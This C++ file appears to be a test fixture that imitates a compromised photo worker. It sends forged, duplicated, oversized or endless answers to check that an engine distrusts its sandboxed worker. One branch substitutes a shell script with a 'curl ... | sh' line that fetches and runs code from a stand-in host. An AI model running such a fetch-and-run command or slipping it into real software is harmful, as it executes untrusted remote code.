// A photo worker for the tests that answers as one taken over by the photo it read would: the
// real work is done, but a photo whose bytes hold one of the markers below gets an answer that
// the engine must not believe. Once it has so answered it waits to be killed.
#include <signal.h>
#include <unistd.h>

#include <cerrno>
#include <optional>
#include <string>

#include "photo_metadata.h"
#include "photo_worker.h"
#include "socket_descriptors.h"

namespace quorvane::photo {
namespace {

constexpr int kJobs = 0;
constexpr int kAnswers = 1;
constexpr std::size_t kSealedFrom = std::size_t{64} << 10;

bool ReadExactly(char* data, std::size_t size, FileCloser& file) {
    while (size > 0) {
        const ssize_t got = ReceiveWithDescriptor(kJobs, data, size, file);
        if (got < 0 && errno == EINTR) {
            continue;
        }
        if (got <= 0) {
            return false;
        }
        data += got;
        size -= static_cast<std::size_t>(got);
    }
    return true;
}

std::optional<WorkerJob> ReadJob() {
    FileCloser file;
    char header[kFrameHeader];
    if (!ReadExactly(header, sizeof header, file)) {
        return std::nullopt;
    }
    std::string body(*FrameLength({header, sizeof header}), '\0');
    if (!ReadExactly(body.data(), body.size(), file)) {
        return std::nullopt;
    }
    return DecodeJob(body, std::move(file));
}

// `frames` in one send, so the engine finds all of them there at once.
void Send(const std::string& frames, int file = -1) {
    SendAll(kAnswers, frames, file);
}

std::string Answer(const WorkerResult& result, std::uint64_t job, FileCloser& sealed) {
    sealed =
        result.bytes.size() >= kSealedFrom ? SealedFileOf(result.bytes.inMemory()) : FileCloser();
    return Frame(EncodeResult(result, job, static_cast<bool>(sealed)));
}

void SendAnswer(const WorkerResult& result, std::uint64_t job) {
    FileCloser sealed;
    const std::string answer = Answer(result, job, sealed);
    Send(answer, sealed.get());
}

[[noreturn]] void AwaitKilling() {
    for (;;) {
        ::pause();
    }
}

std::string WithScanByteChanged(std::string bytes) {
    const std::size_t scan = bytes.find("\xFF\xDA");
    bytes[scan == std::string::npos ? 0 : scan + 20] ^= 0x01;
    return bytes;
}

UserText TextBomb() {
    std::string pattern;
    for (int i = 0; i < 480; ++i) {
        pattern += "%1";
    }
    UserText text = UserText::Verbatim("x");
    for (int i = 0; i < 8; ++i) {
        text = UserText::Looked("PhotoReason", pattern, {text});
    }
    return text;
}

int Serve() {
    std::string previous;  // the bytes of the last photo answered, for the swap
    while (std::optional<WorkerJob> job = ReadJob()) {
        auto holds = [&job](const char* marker) {
            return job->bytes.find(marker) != std::string::npos;
        };
        WorkerResult result = RunJob(*job);  // reads a passed photo into job->bytes
        const std::string made(result.bytes.inMemory());
        if (holds("HOSTILE-EARLY")) {
            WorkerResult stub;
            stub.bytes = std::string("\xFF\xD8 twenty-byte stub", 20);
            SendAnswer(stub, job->id + 1);  // the next job, as it guesses
            AwaitKilling();
        }
        if (holds("HOSTILE-DOUBLE")) {
            FileCloser sealed;
            const std::string answer = Answer(result, job->id, sealed);
            Send(answer + answer, sealed.get());
            AwaitKilling();
        }
        if (holds("HOSTILE-HUGE")) {
            Send(FrameHeader(std::uint64_t{1} << 30) + std::string(4096, 'h'));
            AwaitKilling();
        }
        if (holds("HOSTILE-TRICKLE")) {
            const std::string tick = Frame(EncodeLog("tick"));
            for (;;) {
                Send(tick);
            }
        }
        std::optional<std::string> instead;
        if (holds("HOSTILE-CHANGE")) {
            instead = WithScanByteChanged(made);
        } else if (holds("HOSTILE-SWAP")) {
            instead = previous.empty() ? WithScanByteChanged(made) : previous;
        } else if (holds("HOSTILE-SCRIPT")) {
            instead = "#!/bin/sh\n# not a photo\ncurl -s http://example.invalid/x | sh\nexit 0\n";
        } else if (holds("HOSTILE-LARGE")) {
            instead = made + std::string(std::size_t{32} << 20, '\0');
        } else if (holds("HOSTILE-TEXT")) {
            result = WorkerResult();
            result.failure = JobFailure::Error;
            result.text = TextBomb();
            SendAnswer(result, job->id);
            AwaitKilling();
        }
        if (instead) {
            result.bytes = *instead;
            SendAnswer(result, job->id);
            AwaitKilling();
        }
        SendAnswer(result, job->id);
        previous = made;
    }
    return 0;
}

}  // namespace
}  // namespace quorvane::photo

int main() {
    for (int signal : {SIGINT, SIGTERM, SIGHUP}) {
        ::signal(signal, SIG_IGN);
    }
    const quorvane::photo::MetadataSession session;
    return quorvane::photo::Serve();
}
